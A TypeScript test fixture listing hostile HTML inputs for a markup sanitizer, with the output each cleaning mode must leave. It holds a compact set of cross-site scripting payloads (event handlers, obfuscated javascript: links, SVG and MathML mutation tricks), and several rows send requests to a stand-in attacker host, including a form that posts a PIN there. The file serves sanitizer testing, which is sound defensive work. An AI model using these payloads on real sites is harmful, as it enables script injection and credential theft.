/**
 * Hostile markup that every kind of markup cleaning is tried with. Each row names what it tries and
 * what each kind must leave of it.
 */
import type { MarkupKind } from './clean';

export interface HostileRow {
  name: string;
  markup: string;
  /** What the cleaner of each kind leaves; `all` for the kinds not named. */
  left: Partial<Record<MarkupKind, string>> & { all: string };
}

export const HOSTILE_MARKUP: readonly HostileRow[] = [
  {
    name: 'event handler',
    markup: '<img src="x.png" onerror="canary()">',
    left: { all: '<img src="x.png">', untrustedPage: '', hint: '' },
  },
  {
    name: 'attribute breaking',
    markup: '<b title="a" onmouseover=canary() x="">t</b>',
    left: {
      all: '<b title="a">t</b>',
      untrustedPage: '<b>t</b>',
      trustedPage: '<b title="a" x="">t</b>',
      hint: '<b>t</b>',
    },
  },
  {
    name: 'unquoted breaking with autofocus',
    markup: '<i title=x autofocus onfocus=canary()>t</i>',
    left: { all: '<i title="x">t</i>', untrustedPage: '<i>t</i>', hint: '<i>t</i>' },
  },
  {
    name: 'script element',
    markup: 'a<script>canary()</script>b',
    left: { all: 'ab' },
  },
  {
    name: 'javascript: link',
    markup: '<a href="javascript:canary()">go</a>',
    left: { all: '<a>go</a>', untrustedPage: 'go', hint: 'go' },
  },
  {
    name: 'line break in the scheme',
    markup: '<a href="java&#x0A;script:canary()">go</a>',
    left: { all: '<a>go</a>', untrustedPage: 'go', hint: 'go' },
  },
  {
    name: 'tab and mixed case',
    markup: '<a href="JaVa\tScRiPt:canary()">go</a>',
    left: { all: '<a>go</a>', untrustedPage: 'go', hint: 'go' },
  },
  {
    name: 'entity-coded colon',
    markup: '<a href="javascript&colon;canary()">go</a>',
    left: { all: '<a>go</a>', untrustedPage: 'go', hint: 'go' },
  },
  {
    name: 'vbscript: link',
    markup: '<a href="vbscript:canary()">go</a>',
    left: { all: '<a>go</a>', untrustedPage: 'go', hint: 'go' },
  },
  {
    name: 'data: document link',
    markup: '<a href="data:text/html,<script>canary()</script>">go</a>',
    left: { all: '<a>go</a>', untrustedPage: 'go', hint: 'go' },
  },
  {
    name: 'http link',
    markup: '<a href="https://example.com/a?b=1">site</a>',
    left: { all: '<a href="https://example.com/a?b=1">site</a>', hint: 'site' },
  },
  {
    name: 'tel link',
    markup: '<a href="tel:150">call</a>',
    left: { all: '<a href="tel:150">call</a>', hint: 'call' },
  },
  {
    name: 'SVG onload',
    markup: '<svg onload="canary()"><circle r="2"></circle></svg>',
    left: { all: '', trustedPage: '<svg><circle r="2"></circle></svg>' },
  },
  {
    name: 'SVG animate to javascript:',
    markup: '<svg><a><animate attributeName="href" to="javascript:canary()"/><text>x</text></a></svg>',
    left: { all: '', trustedPage: '<svg><a><text>x</text></a></svg>' },
  },
  {
    name: 'SVG set to javascript:',
    markup: '<svg><a><set attributeName="href" to="javascript:canary()"/><text>x</text></a></svg>',
    left: { all: '', trustedPage: '<svg><a><text>x</text></a></svg>' },
  },
  {
    name: 'MathML re-parsing',
    markup: '<math><mtext><table><mglyph><style><img src=x onerror=canary()>',
    left: { all: '' },
  },
  {
    name: 'noscript re-parsing',
    markup: '<noscript><p title="</noscript><img src=x onerror=canary()>">',
    left: { all: '<p></p>', hint: '' },
  },
  {
    name: 'iframe srcdoc',
    markup: '<iframe srcdoc="<script>parent.canary()</script>"></iframe>',
    left: { all: '' },
  },
  {
    name: 'javascript: frame',
    markup: '<iframe src="javascript:parent.canary()"></iframe>',
    left: { all: '' },
  },
  {
    name: 'style element',
    markup: '<style>body{background:url(https://evil.example/x)}</style>t',
    left: { all: 't' },
  },
  {
    name: 'CSS address outside',
    markup: '<p style="background:url(https://evil.example/x.png)">t</p>',
    left: { all: '<p>t</p>', hint: 't' },
  },
  {
    name: 'CSS address of the app',
    markup: '<p style="background:url(/resources/x.png)">t</p>',
    left: { all: '<p style="background:url(/resources/x.png)">t</p>', untrustedPage: '<p>t</p>', hint: 't' },
  },
  {
    name: 'base',
    markup: '<base href="https://evil.example/">t',
    left: { all: 't' },
  },
  {
    name: 'meta refresh',
    markup: '<meta http-equiv="refresh" content="0;url=https://evil.example/phish">t',
    left: { all: 't' },
  },
  {
    name: 'link',
    markup: '<link rel="stylesheet" href="https://evil.example/x.css">t',
    left: { all: 't' },
  },
  {
    name: 'form action',
    markup:
      '<form action="https://evil.example/"><input name="pin"><button formaction="https://evil.example/">Go</button></form>',
    left: { all: '<input name="pin"><button>Go</button>', untrustedPage: 'Go', hint: 'Go' },
  },
  {
    name: 'template braces',
    markup: '<b>{{constructor}}</b>{{{body}}}',
    left: { all: '<b>{{constructor}}</b>{{{body}}}' },
  },
  {
    name: 'entities and emphasis',
    markup: 'Tap &equiv; <b>here</b> &amp; <em>now</em>',
    left: { all: 'Tap ≡ <b>here</b> &amp; <em>now</em>' },
  },
  {
    name: 'widget drawn again from its own template',
    markup: '<div data-apis="a|getUsage" data-template="<img src=x onerror=canary()>" data-serverjson="{}">w</div>',
    left: { all: '<div>w</div>', untrustedPage: 'w', hint: 'w' },
  },
];
